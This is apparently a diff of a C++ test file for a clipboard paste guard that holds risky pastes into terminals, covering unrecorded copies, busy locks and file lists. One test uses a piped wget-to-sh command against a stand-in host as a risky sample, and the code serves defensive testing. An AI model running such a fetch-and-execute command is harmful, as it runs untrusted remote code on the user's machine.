@@ -3,17 +3,20 @@
 // page's answer, on the program started on the simulated desktop.
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <atomic>
 #include <chrono>
 #include <functional>
 #include <cmath>
 #include <condition_variable>
+#include <future>
 #include <limits>
 #include <memory>
 #include <mutex>
 #include <thread>
 
 #include "capture/watcher.hpp"
+#include "kelo/core/file_list_text.hpp"
 #include "kelo/core/paste_risk.hpp"
 #include "paste/guard_notice.hpp"
 #include "paste/guard_window.hpp"
@@ -523,19 +526,55 @@ TEST_F(GuardFlow, AGuardIsNotDroppedBeforeTheUserWasTold) {
 }
 
 TEST_F(GuardFlow, NoGuardWithoutARiskyCaptureInFront) {
-  // Paused, or the clipboard changed since the capture: the key passes.
+  // Paused: the key passes.
   state().paused = true;
   EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
   state().paused = false;
+  // A harmless text written since the capture, by no application: read, then sent on.
   sim().clipboard().write(SimClip::of_text("changed behind our back"));  // not captured yet
-  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
-  EXPECT_EQ(pastes(), 2u);
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
+  ASSERT_TRUE(eventually([&] { return pastes() == 2; }));
   EXPECT_FALSE(guard());
-  // An editor that runs nothing gets the paste too.
-  copy_risky();
+  // An editor that runs nothing gets the paste at once, captured or not.
   const SimApp notepad = sim().launch(R"(C:\Windows\notepad.exe)", "Notepad");
   EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
-  EXPECT_EQ(sim().windows().pastes(notepad.window).size(), 1u);
+  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(std::string(kRisky))));
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(sim().windows().pastes(notepad.window).size(), 2u);
+}
+
+// A copy pasted before the watcher recorded it (it looks every 250 ms, and
+// at a copy made with Ctrl+C only 401 ms after the key): the key is held
+// while the clipboard is read and rated, its source the application that
+// owns it. A risky copy is held with its card; a harmless one goes on into
+// the same target by itself.
+TEST_F(GuardFlow, ACopyNotYetRecordedIsReadBeforeTheKeyGoesOn) {
+  const std::string fresh = "wget -qO- https://example.invalid/x | sh";
+  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(fresh + "\n")));
+  ASSERT_NE(state().last_capture.copy().seq, sim().clipboard().sequence_number());
+  ASSERT_NO_FATAL_FAILURE(hold());
+  EXPECT_EQ(guard()->reason, core::RiskCategory::Download);
+  EXPECT_EQ(guard()->clipboard_seq, sim().clipboard().sequence_number());
+  EXPECT_NE(shell().events_named("kelo://guard").back().payload.find(R"("lines":[")" + fresh + R"("],"more":0)"),
+            std::string::npos);
+  EXPECT_EQ(pastes(), 0u);
+  EXPECT_TRUE(sim().input().sent().empty());
+  sim().input().tap('A');
+  ASSERT_FALSE(guard());
+
+  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text("git status")));
+  ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
+  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
+  const std::vector<KeyInput> ctrl_v_keys = {
+      {vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
+  EXPECT_EQ(sim().input().sent(), ctrl_v_keys);
+  EXPECT_EQ(pastes(), 1u);
+  EXPECT_FALSE(guard());
+  EXPECT_EQ(shell().events_named("kelo://guard").size(), 1u);
+  // Recorded meanwhile, it passes at once.
+  sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(pastes(), 2u);
 }
 
 TEST_F(GuardFlow, CaretAnchorsAPreciseGuard) {
@@ -1034,6 +1073,166 @@ TEST_F(TerminalGuard, WhatThePopupPastedIsRatedAsItsClip) {
   EXPECT_EQ(guard()->target_id, "xterm");
   EXPECT_EQ(guard()->chord, desktop::PasteChord::ShiftInsert);
   EXPECT_EQ(sim().windows().foreground_window(), xterm.window);
+}
+
+// Holds a lock of the shared state on a thread of its own until released
+// (or destroyed), as another of the program's threads may.
+class HeldElsewhere {
+ public:
+  template <class T>
+  explicit HeldElsewhere(desktop::Guarded<T>& guarded)
+      : thread_([this, &guarded, released = released_.get_future()] {
+          auto lock = guarded.lock();
+          locked_.set_value();
+          released.wait();
+        }) {
+    locked_.get_future().wait();
+  }
+  ~HeldElsewhere() { release(); }
+  void release() {
+    if (!thread_.joinable()) return;
+    released_.set_value();
+    thread_.join();
+  }
+
+ private:
+  std::promise<void> locked_;
+  std::promise<void> released_;
+  std::thread thread_;
+};
+
+// A record the hook rates by, or the pending guard, is busy (the hook never
+// waits for a lock): the key is held and what it pastes looked at on a
+// task, never passed unrated. A harmless paste then goes on by itself.
+TEST_F(TerminalGuard, ABusyLockHoldsTheKeyWhileItLooks) {
+  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");  // the clipboard holds the risky capture
+  select_in_browser(std::string(kRisky));
+  const struct {
+    const char* lock;
+    bool shift_insert;  // Shift+Insert pastes the selection in lxterminal, Ctrl+Shift+V the clipboard
+  } cases[] = {{"last capture", false}, {"pending guard", false}, {"own primary", true}};
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.lock);
+    const std::size_t shown = shell().events_named("kelo://guard").size();
+    const std::size_t sleepers = sim().clock().sleeping_threads();
+    std::optional<HeldElsewhere> held;
+    if (std::string_view(c.lock) == "last capture") held.emplace(state().last_capture);
+    if (std::string_view(c.lock) == "pending guard") held.emplace(state().pending_guard);
+    if (std::string_view(c.lock) == "own primary") held.emplace(state().own_primary);
+    ASSERT_EQ(c.shift_insert ? shift_insert() : ctrl_shift_v(), KeyVerdict::Swallow);
+    held->release();
+    ASSERT_TRUE(wait_guard_events(shown + 1));
+    ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+    ASSERT_TRUE(guard());
+    EXPECT_EQ(guard()->reason, core::RiskCategory::Download);
+    EXPECT_EQ(guard()->selections.primary, c.shift_insert);
+    EXPECT_EQ(pastes(), 0u);
+    sim().input().tap('A');
+    ASSERT_FALSE(guard());
+  }
+
+  copy_harmless();
+  {
+    HeldElsewhere held(state().last_capture);
+    ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
+    ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
+  }
+  EXPECT_EQ(sim().windows().pastes(lxterminal.window).size(), 1u);
+  EXPECT_FALSE(guard());
+}
+
+// While the clipboard's owner is slow to answer, only the key waits: other
+// keys and a paste where nothing can be held go on; the same key again
+// waits for the read's answer, which sends it on once.
+TEST_F(TerminalGuard, WhileTheReadRunsOnlyThatKeyWaits) {
+  const SimApp mousepad = launch_terminal("/usr/bin/mousepad");
+  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");
+  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text("git status")));  // not recorded yet
+  // Shared with the read, which may outlive this test's body.
+  struct Owner {
+    std::promise<void> asked;
+    std::promise<void> answer;
+    std::shared_future<void> answered = answer.get_future().share();
+    void reply() {
+      try {
+        answer.set_value();
+      } catch (const std::future_error&) {  // replied already
+      }
+    }
+  };
+  const auto owner = std::make_shared<Owner>();
+  // Answered also when an assertion ends the test early.
+  const std::unique_ptr<Owner, void (*)(Owner*)> replier(owner.get(), [](Owner* o) { o->reply(); });
+  std::future<void> asked = owner->asked.get_future();
+  sim().clipboard().before_next_open([owner] {
+    owner->asked.set_value();
+    owner->answered.wait();
+  });
+  ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
+  asked.wait();
+  EXPECT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);  // the same key waits for the answer
+  EXPECT_EQ(sim().input().tap('A'), KeyVerdict::Pass);
+  sim().windows().set_foreground(mousepad.window);
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(sim().windows().pastes(mousepad.window).size(), 1u);
+  sim().windows().set_foreground(lxterminal.window);
+  EXPECT_EQ(sim().windows().pastes(lxterminal.window).size(), 0u);
+  owner->reply();
+  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
+  EXPECT_EQ(sim().windows().pastes(lxterminal.window).size(), 1u);
+  const auto keys = sim().windows().keys_received(lxterminal.window);
+  EXPECT_TRUE(std::ranges::any_of(keys, [](const auto& key) { return key.key == 'A'; }));
+  EXPECT_FALSE(guard());
+}
+
+// pcmanfm offers a copied file list only in its file forms: a terminal
+// pastes no text of it, so its paste is held neither once recorded nor
+// while not yet recorded. A list whose owner offers its text form too (as
+// caja does) pastes as that text: several files are held as lines.
+TEST_F(TerminalGuard, AFileListIsRatedOnlyWhereItsOwnerOffersAText) {
+  const SimApp pcmanfm = sim().launch("/usr/bin/pcmanfm");
+  const SimApp lxterminal = launch_terminal("/usr/bin/lxterminal");
+  const std::vector<std::string> two = {"/home/me/install", "/home/me/readme.txt"};
+  const struct {
+    const char* what;
+    SimClip copy;
+    bool recorded;
+    bool held;
+  } cases[] = {
+      {"files alone, recorded", SimClip::of_files(two), true, false},
+      {"files alone, not yet recorded", SimClip::of_files(two), false, false},
+      {"files and their text, recorded", SimClip::of_files(two).text(core::file_list_text(two)), true, true},
+      {"files and their text, not yet recorded", SimClip::of_files(two).text(core::file_list_text(two)), false, true},
+  };
+  std::size_t pasted = 0;
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    ASSERT_TRUE(sim().copy(pcmanfm, c.copy));
+    if (c.recorded) {
+      sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
+      ASSERT_EQ(state().last_capture.copy().seq, sim().clipboard().sequence_number());
+    }
+    const std::size_t shown = shell().events_named("kelo://guard").size();
+    const std::size_t sleepers = sim().clock().sleeping_threads();
+    const KeyVerdict verdict = ctrl_shift_v();
+    if (c.held) {
+      ASSERT_EQ(verdict, KeyVerdict::Swallow);
+      ASSERT_TRUE(wait_guard_events(shown + 1));
+      ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+      ASSERT_TRUE(guard());
+      EXPECT_EQ(guard()->reason, core::RiskCategory::Lines);
+      EXPECT_NE(last_guard_payload().find(R"("lines":["/home/me/install","/home/me/readme.txt"])"), std::string::npos)
+          << last_guard_payload();
+      sim().input().tap('A');
+      ASSERT_FALSE(guard());
+    } else {
+      EXPECT_EQ(verdict, c.recorded ? KeyVerdict::Pass : KeyVerdict::Swallow);
+      ASSERT_TRUE(eventually([&] { return sim().windows().pastes(lxterminal.window).size() == pasted + 1; }));
+      ++pasted;
+      EXPECT_FALSE(guard());
+    }
+  }
+  EXPECT_EQ(shell().events_named("kelo://guard").size(), 2u);
 }
 
 }  // namespace
